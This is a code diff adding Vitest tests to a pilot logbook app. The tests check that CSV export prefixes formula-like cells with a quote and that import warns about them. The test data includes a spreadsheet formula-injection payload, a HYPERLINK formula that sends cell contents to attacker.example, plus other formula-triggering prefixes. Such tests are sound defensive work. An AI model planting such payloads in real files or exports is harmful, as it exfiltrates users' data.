@@ -1,4 +1,5 @@
 import { afterAll, beforeAll, describe, expect, it } from 'vitest';
+import Papa from 'papaparse';
 import { getDocument } from 'pdfjs-dist/legacy/build/pdf.mjs';
 import { createAccount, issueToken } from '../accounts';
 import { connectLink, signInDemo, startTestServer, type LinkClient, type TestServer } from '../test_support';
@@ -151,5 +152,48 @@ describe('logbook import, export and reports', () => {
 
   it('exports an empty logbook as its header only', () => {
     expect(exportCsv([]).split('\r\n')).toHaveLength(1);
+  });
+});
+
+describe('cells that a spreadsheet would run as formulas', () => {
+  let t: TestServer;
+  let c: LinkClient;
+  let token: string;
+  const ask = async (action: string, data: unknown) => (await c.request(action, data, token)) as any;
+  beforeAll(async () => {
+    t = await startTestServer();
+    c = await connectLink(t.wsUrl);
+    token = await signInDemo(c);
+    t.server.db.prepare('DELETE FROM pilot_logbook_entries').run();
+  });
+  afterAll(async () => {
+    await c.close();
+    await t.stop();
+  });
+
+  const starts = ['=HYPERLINK("http://attacker.example/?"&A1,"Click")', '+1+1', '-2+3', '@SUM(A1)', '\t=1+1', '\r=1+1', '=1\nsecond line'];
+
+  it('are written behind a quote in the export, whether typed in the editor or imported; numbers stay numbers', async () => {
+    for (const [i, remarks] of starts.entries()) {
+      expect((await ask('save_pilot_logbook_record', { entry_data: { flight_date: `2026-01-0${i + 1}`, departure: 'KPAO', remarks, route_via: remarks, hobbs_start: -1.5 } })).ok).toBe(true);
+    }
+    const csv = (await ask('get_pilot_lb_csv_export', {})).data.csv_string as string;
+    const rows = Papa.parse<Record<string, string>>(csv, { header: true }).data;
+    expect(rows).toHaveLength(starts.length);
+    for (const [i, r] of rows.entries()) {
+      expect(r.remarks, starts[i]).toBe(`'${starts[i]}`);
+      expect(r.route_via).toBe(`'${starts[i]}`);
+      expect(r.hobbs_start).toBe('-1.5');
+      expect(r.departure).toBe('KPAO');
+    }
+  });
+
+  it('are imported as text, and the preview says which rows hold them', async () => {
+    const file = Papa.unparse([['Date', 'From', 'Remarks', 'Route', 'PIC'], ['2026-02-01', 'KPAO', 'fine', '', '-1'], ...starts.map((s, i) => [`2026-02-0${i + 2}`, i === 1 ? '@KPAO' : 'KSQL', s, '', '1'])]);
+    const preview = await ask('import_logbook_csv', { csv_content: file, summary: true });
+    const note = preview.data.warnings.find((w: string) => w.includes('formula'));
+    expect(note).toBe(`8 cells start with =, +, -, @, a tab or a carriage return, which a spreadsheet may run as a formula (rows 3, 4, 5, 6, 7, 8, 9). They are imported as plain text, and the CSV export writes them with a leading '.`);
+    expect(parseLogbookCsv(file).rows.map((r) => r.columns.remarks)).toEqual(['fine', ...starts.map((s) => s.trim())]);
+    expect(parseLogbookCsv('Date,From\n2026-02-01,KPAO').warnings).toEqual([]);
   });
 });
